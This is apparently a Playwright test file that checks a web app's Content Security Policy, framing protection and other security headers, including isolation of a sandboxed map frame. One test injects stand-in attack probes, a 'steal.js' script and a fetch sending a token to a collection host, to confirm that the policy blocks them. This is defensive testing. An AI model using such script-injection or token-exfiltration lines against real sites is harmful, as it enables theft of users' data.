import type { Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { injectMessage } from '@/core/platform/webViewBridge';
import {
  MAP_DOCUMENT_PATH,
  YANDEX_MAPS_API_URL,
  buildMapUpdateScript,
} from '@/features/tasks/map/mapPage';
import type { MapPoint } from '@/features/tasks/map/mapPage';
import {
  contentSecurityPolicy,
  mapDocument,
  webHeaderRules,
  withPolicy,
} from '@/scripts/contentSecurityPolicy';
import { headersForPath } from '@/scripts/webHeaders.cjs';
import { API_URL, expect, openSignedIn, test, watchPolicyRefusals } from './fixtures';
import { serveFakeLibrary } from './tasks.helpers';

type Violation = { directive: string; blocked: string };

declare global {
  interface Window {
    __violations: Violation[];
    __injected?: boolean;
    __fromMap: string[];
  }
}

// A sandboxed frame's requests reach page routing only while such frames share the page's
// process; the map frame below loads its library through routing.
test.use({
  launchOptions: {
    executablePath: process.env.CHROMIUM_PATH || undefined,
    args: ['--disable-gpu', '--disable-features=IsolateSandboxedIframes'],
  },
});

test('the exported page refuses and reports what its policy does not allow', async ({
  browser,
}, testInfo) => {
  // A page of its own, apart from the test's page, which fails on any refusal; and a context of
  // its own, since two pages of one context cannot both open the local database.
  const context = await browser.newContext({ baseURL: testInfo.project.use.baseURL });
  const probe = await context.newPage();
  await openSignedIn(probe);
  await probe.evaluate(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true;';
    document.body.append(inline);
    const outside = document.createElement('script');
    outside.src = 'https://cdn.example.test/steal.js';
    document.body.append(outside);
    // Pictures may come from any host (a CDN); plug-in content from none.
    const plugin = document.createElement('object');
    plugin.data = 'https://evil.example.test/x.swf';
    document.body.append(plugin);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example.test/';
    document.body.append(frame);
    fetch('https://collect.example.test/?token=x').catch(() => undefined);
  });
  const expected: Violation[] = [
    { directive: 'connect-src', blocked: 'https://collect.example.test/?token=x' },
    // A refused frame or plug-in is reported by its origin alone.
    { directive: 'frame-src', blocked: 'https://evil.example.test' },
    { directive: 'object-src', blocked: 'https://evil.example.test' },
    { directive: 'script-src-elem', blocked: 'https://cdn.example.test/steal.js' },
    { directive: 'script-src-elem', blocked: 'inline' },
  ];
  // The page carries its policy twice, as a header and in the page, and each reports.
  const sorted = (list: Violation[]) =>
    [...new Map(list.map((item) => [`${item.directive} ${item.blocked}`, item])).entries()]
      .sort(([a], [b]) => a.localeCompare(b))
      .map(([, item]) => item);
  await expect
    .poll(async () => sorted(await probe.evaluate(() => window.__violations)))
    .toEqual(expected);
  expect(await probe.evaluate(() => window.__injected)).toBeUndefined();
  await context.close();
});

test.describe('the headers the app is served with', () => {
  test('another site’s page cannot frame the app', async ({ browser }, testInfo) => {
    // A page of its own, which the refusal is reported to.
    const context = await browser.newContext();
    const page = await context.newPage();
    const refused = watchPolicyRefusals(page);
    const app = new URL('/', testInfo.project.use.baseURL).href;
    // Another origin on this machine (a site on the internet may not frame a local one at all).
    const framer = createServer((_request, response) => {
      response.writeHead(200, { 'Content-Type': 'text/html' });
      response.end(`<!DOCTYPE html><iframe src="${app}"></iframe>`);
    });
    await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
    try {
      await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
      const frame = () => page.frames().find((candidate) => candidate !== page.mainFrame());
      // The browser puts its own error page in the frame instead of the app.
      await expect.poll(() => frame()?.url()).toBe('chrome-error://chromewebdata/');
      await expect(page.frameLocator('iframe').locator('#root')).toHaveCount(0);
      expect(refused.join('\n')).toContain(`Framing '${app}' violates`);
      expect(refused.join('\n')).toContain("frame-ancestors 'none'");
    } finally {
      framer.close();
      await context.close();
    }
  });

  for (const path of ['/', '/chat/42']) {
    test(`${path} comes with its policy as a header, framing refused, no sniffing, no referrer`, async ({
      page,
    }) => {
      const response = await page.goto(path);
      const headers = response!.headers();
      const meta = await page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .getAttribute('content');
      expect(headers['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
      expect(headers['x-frame-options']).toBe('DENY');
      expect(headers['x-content-type-options']).toBe('nosniff');
      expect(headers['referrer-policy']).toBe('no-referrer');
    });
  }
});

const LOGO = readFileSync('assets/logo.png');

/** Whether the page has decoded the picture of `src` with a size of its own. */
async function drawn(page: Page, src: string): Promise<boolean> {
  return page.evaluate(
    (wanted) =>
      Array.from(document.images).some(
        (image) => image.src === wanted && image.complete && image.naturalWidth > 0,
      ),
    src,
  );
}

test.describe('pictures from other hosts', () => {
  test('a logo on a second local server, as in development, is drawn', async ({ page }) => {
    // A server of its own origin, sending no Cross-Origin-Resource-Policy, as a CDN need not.
    const pictures = createServer((_request, response) => {
      response.writeHead(200, { 'Content-Type': 'image/png' }).end(LOGO);
    });
    await new Promise<void>((resolve) => pictures.listen(0, '127.0.0.1', resolve));
    const src = `http://127.0.0.1:${(pictures.address() as AddressInfo).port}/logo.png`;
    try {
      await page.route(`${API_URL}/api/ostrel/site-settings`, (route) =>
        route.fulfill({ json: { logo_url: src } }),
      );
      await page.goto('/');
      await expect(page.getByTestId('welcome.screen')).toBeVisible();
      await expect.poll(() => drawn(page, src)).toBe(true);
    } finally {
      pictures.close();
    }
  });

  test('a photo of an https CDN is drawn', async ({ page }) => {
    const src = 'https://cdn.dorvik.test/tasks/photo.png';
    await page.route(src, (route) => route.fulfill({ contentType: 'image/png', body: LOGO }));
    await page.route(`${API_URL}/api/ostrel/site-settings`, (route) =>
      route.fulfill({ json: { logo_url: src } }),
    );
    await page.goto('/');
    await expect(page.getByTestId('welcome.screen')).toBeVisible();
    await expect.poll(() => drawn(page, src)).toBe(true);
  });
});

const POINT: MapPoint = {
  id: '11',
  title: 'Собрать шкаф',
  priceLabel: '4 500 ₽',
  lat: 55.75,
  lng: 37.61,
};

// What the export's server sends with every page, and the map's document with a map key: the
// rules the export writes into its `_headers` file.
function servedHeaders(mapKey: string, path: string): Record<string, string> {
  return headersForPath(webHeaderRules({ apiBaseUrl: API_URL, mapKey }), path);
}

/**
 * A page of the app's origin, served as the export's pages are for an export built with `mapKey`,
 * framing the map's document as the browser's web view does: sandboxed, from its own address on
 * the site. The map library is served at its real address, with no Cross-Origin-Resource-Policy,
 * as the real one. Answers the page's and (with a key) the map document's policies.
 */
async function framedMap(page: Page, mapKey: string): Promise<{ page: string; map?: string }> {
  const origin = test.info().project.use.baseURL;
  const host = new URL('/map-host', origin).href;
  await serveFakeLibrary(page);
  const pageHeaders = servedHeaders(mapKey, '/map-host');
  await page.route(host, (route) =>
    route.fulfill({
      contentType: 'text/html',
      headers: pageHeaders,
      body: withPolicy(
        '<!DOCTYPE html><html><head><meta charset="utf-8"></head><body></body></html>',
        contentSecurityPolicy({ apiBaseUrl: API_URL, mapKey }),
      ),
    }),
  );
  const mapHeaders = servedHeaders(mapKey, MAP_DOCUMENT_PATH);
  if (mapKey !== '') {
    await page.route(new URL(MAP_DOCUMENT_PATH, origin).href, (route) =>
      route.fulfill({ contentType: 'text/html', headers: mapHeaders, body: mapDocument(mapKey) }),
    );
  }
  await page.goto(host);
  expect(await page.evaluate(() => crossOriginIsolated)).toBe(true);
  await page.evaluate((src) => {
    window.__fromMap = [];
    const frame = document.createElement('iframe');
    frame.setAttribute('sandbox', 'allow-scripts');
    frame.src = src;
    window.addEventListener('message', (event) => {
      if (event.source === frame.contentWindow && typeof event.data === 'string') {
        window.__fromMap.push(JSON.parse(event.data).type);
      }
    });
    document.body.append(frame);
  }, MAP_DOCUMENT_PATH);
  return {
    page: pageHeaders['Content-Security-Policy'],
    map: mapKey === '' ? undefined : mapHeaders['Content-Security-Policy'],
  };
}

function sources(policy: string, directive: string): string[] {
  const found = policy.split('; ').find((part) => part.startsWith(`${directive} `));
  return found ? found.split(' ').slice(1) : [];
}

declare global {
  interface Window {
    __compiled?: boolean;
  }
}

/**
 * What a script of the app's own site may do in the page: compile text, and load the map library.
 * The probe is a file of the site, which the policy lets run (tests' own evaluation would not be
 * held to the policy).
 */
async function pageAllows(page: Page): Promise<{ compiles: boolean; library: string }> {
  const probe = new URL('/probe.js', test.info().project.use.baseURL).href;
  await page.route(probe, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: 'try { window.__compiled = (0, eval)("true"); } catch (e) { window.__compiled = false; }',
    }),
  );
  return page.evaluate(
    ({ probe, library }) => {
      const load = (src: string) =>
        new Promise<string>((resolve) => {
          const script = document.createElement('script');
          script.src = src;
          script.onload = () => resolve('ran');
          script.onerror = () => resolve('refused');
          document.head.append(script);
        });
      return load(probe).then(async () => ({
        compiles: window.__compiled === true,
        library: await load(library),
      }));
    },
    { probe, library: YANDEX_MAPS_API_URL },
  );
}

test.describe('the map’s own document', () => {
  test('with a map key the map draws in it, while the app page stays as strict as without', async ({
    browser,
  }, testInfo) => {
    // A page of its own: the app page's refusals are the point here.
    const context = await browser.newContext({ baseURL: testInfo.project.use.baseURL });
    const page = await context.newPage();
    const refused = watchPolicyRefusals(page);
    const policies = await framedMap(page, 'test-key');
    await expect.poll(() => page.evaluate(() => window.__fromMap)).toContain('ready');
    await page.evaluate(
      (message) => document.querySelector('iframe')?.contentWindow?.postMessage(message, '*'),
      injectMessage(buildMapUpdateScript([POINT], POINT.id)),
    );
    await expect(page.frameLocator('iframe').locator('.plaque-title')).toHaveText(POINT.title);
    expect(refused).toEqual([]);

    // Only the map's document compiles text and loads the library; the app page does neither.
    expect(await pageAllows(page)).toEqual({ compiles: false, library: 'refused' });
    expect(refused.length).toBeGreaterThanOrEqual(2);
    const keyless = contentSecurityPolicy({ apiBaseUrl: API_URL, mapKey: '' });
    for (const directive of ['script-src', 'style-src', 'img-src', 'connect-src', 'worker-src']) {
      expect(sources(policies.page, directive)).toEqual(sources(keyless, directive));
    }
    expect(sources(policies.page, 'frame-src')).toEqual(["'self'"]);
    expect(sources(policies.map!, 'script-src')).toEqual(
      expect.arrayContaining(["'unsafe-eval'", 'https://api-maps.yandex.ru']),
    );
    expect(sources(policies.map!, 'frame-ancestors')).toEqual(["'self'"]);
    await context.close();
  });

  test('without a map key the app page frames no document at all', async ({ page }) => {
    // Watched apart from the test's own page, which fails on any refusal.
    const probe = await page.context().newPage();
    const refused = watchPolicyRefusals(probe);
    const policies = await framedMap(probe, '');
    expect(sources(policies.page, 'frame-src')).toEqual(["'none'"]);
    await expect.poll(() => refused.some((text) => /frame-src 'none'/.test(text))).toBe(true);
    const frame = probe.frames().find((candidate) => candidate !== probe.mainFrame());
    if (!frame) throw new Error('no map frame');
    expect(await probe.evaluate(() => window.__fromMap)).toEqual([]);
    await probe.close();
  });
});
